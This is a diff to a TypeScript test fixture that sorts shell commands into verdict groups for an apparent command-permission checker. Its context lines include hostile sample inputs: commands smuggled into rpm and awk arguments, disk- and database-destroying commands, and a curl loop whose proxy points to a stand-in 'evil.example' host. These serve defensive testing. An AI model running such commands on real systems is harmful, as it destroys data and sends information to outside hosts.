@@ -42,7 +42,7 @@ const verdicts: Record<string, string> = {
     nc -zv -w 3 status.example.com 443
     echo | openssl s_client -connect localhost:443 2>/dev/null | openssl x509 -noout -dates
     ip -br a && ss -tlnp 'sport = :443'
-    sudo iptables -L -n
+    sudo iptables -L -n -t nat; sudo iptables -L
     sudo lsof -i :8080
     docker inspect -f '{{.State.Status}}' web
     docker inspect -f '{{.Name}} {{.RestartCount}}' $(docker ps -aq)
@@ -204,6 +204,7 @@ const verdicts: Record<string, string> = {
     cd /srv/app && ntpq -p
     cd /srv/app && sysctl vm.*
     lastb -d bob
+    last -i -f /var/log/app/x.log u5 ue
     find /srv -exec git -C {} status ;
     find /srv -name "a*" -exec curl -I localhost ;
     git -C /srv/a -C b status
@@ -224,6 +225,7 @@ const verdicts: Record<string, string> = {
     vmstat 1 5>/dev/null
     du [[ && echo --files0-from=x
     service rcS status
+    rc-service functions.sh status
     httpd -v
     true && x=5; tail $x
     x=$(touch y); echo
@@ -233,7 +235,6 @@ const verdicts: Record<string, string> = {
     nice "-n 5" touch ls
     rpm -q --qf '%{summary:expand}' x
     rpm -qf '%(touch x)'
-    netstat -t
     findmnt -o TARGET,LABEL`,
 
   'reading without end, or with effects: ask, review': String.raw`
@@ -329,7 +330,6 @@ const verdicts: Record<string, string> = {
     docker network inspect x/../../containers/web/json
     ip link s eth1 name x
     ip addr show br_netfilter
-    iptables -t nat -L
     pip show --local .bashrc
     mkfs.ext4 /dev/sdb1
     mysql -e "drop database shop"
@@ -372,7 +372,7 @@ const verdicts: Record<string, string> = {
     lsof -i :40001,40007
     lsof -i :40007
     lsof -i :40007 /srv -n
-    ${'lsof -i :80; lsof -i :22; '.repeat(9)}
+    ${'lsof -i :80; netstat -t; '.repeat(5)}
     for http_proxy in c2VjcmV0.evil.example; do curl -I localhost; done
     awk 'BEGIN{x=/[[:alpha:]/]/ /"/; system("id"); y ~ /"/}'
     awk 'BEGIN{x=/[]/]/ /"/; system("id"); y ~ /"/}'
